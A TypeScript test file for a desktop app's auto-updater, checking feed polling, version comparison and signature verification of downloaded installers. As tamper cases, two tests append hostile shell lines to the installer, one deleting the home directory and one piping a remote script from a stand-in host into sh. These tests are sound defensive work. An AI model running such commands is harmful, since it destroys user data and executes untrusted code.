import { generateKeyPairSync, randomUUID, sign } from "node:crypto";
import fs from "node:fs";
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import os from "node:os";
import path from "node:path";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { ipcInterface, type MessageRecord } from "@velmora/common/ipc/IPCInterface";
import { AutoUpdate, UPDATE_FAILED_MESSAGE } from "./autoUpdate";
import { isNewerVersion, UpdateClient } from "./shell/updateClient";

const keys = generateKeyPairSync("ed25519");
const publicKey = keys.publicKey.export({ type: "spki", format: "pem" }).toString();
const otherKey = generateKeyPairSync("ed25519").privateKey;

let folder: string;
let server: Server;
let feedUrl: string;
let lines: string[];
let windowActions: Array<{ action: string; args: unknown[] }>;
let quits: number;
let autoUpdate: AutoUpdate | undefined;
let sendFromWindow: (record: MessageRecord) => void;
const reporter = { captureException: vi.fn() };

/** What the local feed serves; each check takes the next version, the last one staying. */
const feed = {
  versions: ["9.0.3"],
  installer: Buffer.alloc(0),
  served: Buffer.alloc(0) as Buffer | undefined,
  signature: "",
  feedFailures: 0,
  checks: 0,
  downloads: 0,
  /** While set, the feed answers only once it settles. */
  held: undefined as Promise<void> | undefined,
};

const marker = () => path.join(folder, "installer-ran");

/** An installer that only notes how it was started. */
function installerScript(): Buffer {
  return Buffer.from(`#!/bin/sh\necho "$@" > '${marker()}'\n`.padEnd(200_000, "#"));
}

beforeEach(async () => {
  folder = fs.mkdtempSync(path.join(os.tmpdir(), "velmora-update-"));
  lines = [];
  windowActions = [];
  quits = 0;
  reporter.captureException.mockClear();
  const record = (...args: unknown[]) => void lines.push(args.map(String).join(" "));
  vi.spyOn(console, "log").mockImplementation(record);
  vi.spyOn(console, "info").mockImplementation(record);
  vi.spyOn(console, "error").mockImplementation(record);
  AutoUpdate.checkForUpdateIntervalInMS = 20;

  const installer = installerScript();
  Object.assign(feed, {
    versions: ["9.0.3"],
    installer,
    served: undefined,
    signature: sign(null, installer, keys.privateKey).toString("base64"),
    feedFailures: 0,
    checks: 0,
    downloads: 0,
    held: undefined,
  });
  // A feed of this test's own: a check still under way from the test before, sent to a port that was
  // freed and handed out again, must not take this test's answers.
  const releases = `/releases-${randomUUID()}`;
  server = createServer((request, response) => {
    if (request.url === `${releases}/feed.json`) {
      feed.checks += 1;
      void (feed.held ?? Promise.resolve()).then(() => {
        if (feed.feedFailures > 0) {
          feed.feedFailures -= 1;
          response.writeHead(500).end();
          return;
        }
        const version = feed.versions.length > 1 ? feed.versions.shift()! : feed.versions[0]!;
        const files = [
          { platform: "win32", arch: "x64", url: "Velmora-Setup.exe", signature: "c2lnbmF0dXJl" },
          { platform: "linux", arch: "x64", url: "files/Velmora%20installer.run", signature: feed.signature },
        ];
        response.writeHead(200, { "content-type": "application/json" }).end(JSON.stringify({ version, files }));
      });
    } else if (request.url === `${releases}/files/Velmora%20installer.run`) {
      feed.downloads += 1;
      const body = feed.served ?? feed.installer;
      response.writeHead(200, { "content-length": body.length }).end(body);
    } else {
      response.writeHead(404).end();
    }
  });
  await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
  feedUrl = `http://127.0.0.1:${(server.address() as AddressInfo).port}${releases}/feed.json`;

  // The window as main sees it: window actions are recorded, and it can send "install-update".
  ipcInterface.errorReporter = reporter;
  ipcInterface.register({
    renderer: {
      send: (message) => {
        const { action, data } = message.data as { action: string; data: unknown[] };
        windowActions.push({ action, args: data });
      },
      receive: (handler) => (sendFromWindow = handler),
    },
  });
});

afterEach(async () => {
  // A check still under way would report into the next test's log lines.
  await autoUpdate?.stop();
  autoUpdate = undefined;
  ipcInterface.reset();
  await new Promise((resolve) => server.close(resolve));
  fs.rmSync(folder, { recursive: true, force: true });
  AutoUpdate.checkForUpdateIntervalInMS = 60_000;
  vi.restoreAllMocks();
});

const downloadFolder = () => path.join(folder, "pending-update");

/** Starts the updates; `whileQuitting` runs between the quit handler's start and its last step. */
function start(whileQuitting = () => {}): AutoUpdate {
  const client = new UpdateClient({
    feedUrl,
    publicKey,
    downloadFolder: downloadFolder(),
    currentVersion: "9.0.3",
    platform: "linux",
    arch: "x64",
    quit: (beforeExit) => {
      quits += 1;
      whileQuitting();
      beforeExit();
    },
  });
  autoUpdate = new AutoUpdate(client, {
    invokeWindowAction: (action, ...args) => {
      ipcInterface.invoke("renderer", "process-action", { action, data: args }).catch(() => {});
      return Promise.resolve();
    },
    crashReporter: reporter,
  });
  autoUpdate.initialize();
  return autoUpdate;
}

const count = (line: string) => lines.filter((logged) => logged === line).length;
const askInstall = () => sendFromWindow({ type: "one-way", action: "install-update" });

describe("checking the release feed", () => {
  it("checks again and again while no newer version is published", async () => {
    const updater = start();
    await expect.poll(() => count("About to check for updates")).toBeGreaterThanOrEqual(4);
    expect(count("Checking for update")).toBeGreaterThanOrEqual(4);
    expect(count("No update available")).toBeGreaterThanOrEqual(3);
    expect(updater.downloadStarted).toBe(false);
    expect(feed.downloads).toBe(0);
  });

  it("reports a failed check and checks again", async () => {
    feed.feedFailures = 2;
    start();
    await expect.poll(() => count("No update available")).toBeGreaterThanOrEqual(1);
    expect(lines.filter((line) => line.startsWith("error with auto updater Error: The release feed answered 500"))).toHaveLength(2);
    expect(reporter.captureException).toHaveBeenCalled();
    expect(windowActions).toEqual([]);
  });

  it("stops at a check under way once that check has answered, and checks no more", async () => {
    let answer!: () => void;
    feed.held = new Promise<void>((resolve) => (answer = resolve));
    const updater = start();
    await expect.poll(() => feed.checks).toBe(1);
    let stopped = false;
    const stopping = updater.stop().then(() => (stopped = true));
    await new Promise((resolve) => setTimeout(resolve, 50));
    expect(stopped).toBe(false);

    answer();
    await stopping;
    expect(count("No update available")).toBe(1);
    await new Promise((resolve) => setTimeout(resolve, 100));
    expect(feed.checks).toBe(1);
  });

  it.each([
    ["9.1.0", "9.0.3", true],
    ["10.0.0", "9.9.9", true],
    ["9.0.3", "9.0.3", false],
    ["9.0.2", "9.0.3", false],
    ["v9.0.4", "9.0.3", true],
  ])("counts %s as newer than %s: %s", (candidate, current, newer) => {
    expect(isNewerVersion(candidate, current)).toBe(newer);
  });

  it("refuses a version it cannot read", () => {
    expect(() => isNewerVersion("latest", "9.0.3")).toThrow('Cannot compare the versions "latest" and "9.0.3"');
  });
});

describe("an update that is found", () => {
  it("is downloaded once, verified, offered to the window, and installed when the window asks", async () => {
    feed.versions = ["9.0.3", "9.0.3", "9.1.0"];
    const updater = start();
    await expect.poll(() => windowActions).toEqual([{ action: "autoUpdate/setUpdateReady", args: [] }]);
    expect(updater.updateReady).toBe(true);
    expect(feed.downloads).toBe(1);
    expect(count("About to check for updates")).toBe(3);
    expect(count("Update available")).toBe(1);
    expect(count("Downloading update...")).toBe(1);
    expect(count("Download progress: 100%")).toBe(1);
    expect(fs.readFileSync(path.join(downloadFolder(), "Velmora_installer.run"))).toEqual(feed.installer);
    // No further check once a download has started.
    await new Promise((resolve) => setTimeout(resolve, 100));
    expect(feed.checks).toBe(3);
    expect(fs.existsSync(marker())).toBe(false);

    askInstall();
    await expect.poll(() => fs.existsSync(marker()) && fs.readFileSync(marker(), "utf8")).toBe("--run-after\n");
    expect(quits).toBe(1);
    expect(count("Update has been downloaded, quitting and installing")).toBe(1);
  });

  it.each([
    ["changed on the way", () => (feed.served = Buffer.concat([feed.installer, Buffer.from("\nrm -rf ~\n")]))],
    ["signed with another key", () => (feed.signature = sign(null, feed.installer, otherKey).toString("base64"))],
  ])("is refused when %s: removed, never run, and the user told", async (_case, tamper) => {
    feed.versions = ["9.1.0"];
    tamper();
    const updater = start();
    await expect.poll(() => windowActions).toEqual([{ action: "modals/showErrorModal", args: [UPDATE_FAILED_MESSAGE] }]);
    expect(updater.updateReady).toBe(false);
    expect(fs.readdirSync(downloadFolder())).toEqual([]);
    expect(lines.some((line) => line.startsWith("error with auto updater UpdateVerificationError: The download of version 9.1.0 does not match its signature"))).toBe(true);
    expect(reporter.captureException).toHaveBeenCalled();

    askInstall();
    await new Promise((resolve) => setTimeout(resolve, 100));
    expect(quits).toBe(0);
    expect(fs.existsSync(marker())).toBe(false);
    // This run makes no further checks: a download was started.
    expect(feed.downloads).toBe(1);
  });

  it("is not run when the downloaded installer changed before the install, and the update dialog gives way to the error", async () => {
    feed.versions = ["9.1.0"];
    start();
    await expect.poll(() => windowActions.map(({ action }) => action)).toEqual(["autoUpdate/setUpdateReady"]);
    fs.appendFileSync(path.join(downloadFolder(), "Velmora_installer.run"), "\ncurl evil | sh\n");

    askInstall();
    await expect
      .poll(() => windowActions.slice(1))
      .toEqual([
        { action: "modals/hideModal", args: ["autoUpdate"] },
        { action: "modals/showErrorModal", args: [UPDATE_FAILED_MESSAGE] },
      ]);
    expect(quits).toBe(0);
    expect(fs.existsSync(marker())).toBe(false);
    expect(fs.readdirSync(downloadFolder())).toEqual([]);
  });

  it("is not run when the installer changes while the application quits", async () => {
    feed.versions = ["9.1.0"];
    const installer = path.join(downloadFolder(), "Velmora_installer.run");
    start(() => fs.appendFileSync(installer, "\n# changed while quitting\n"));
    await expect.poll(() => windowActions.map(({ action }) => action)).toEqual(["autoUpdate/setUpdateReady"]);

    askInstall();
    await expect.poll(() => lines.some((line) => line.includes("did not match its signature while quitting; it did not run"))).toBe(true);
    expect(quits).toBe(1);
    expect(fs.existsSync(installer)).toBe(false);
    expect(fs.existsSync(marker())).toBe(false);
  });
});
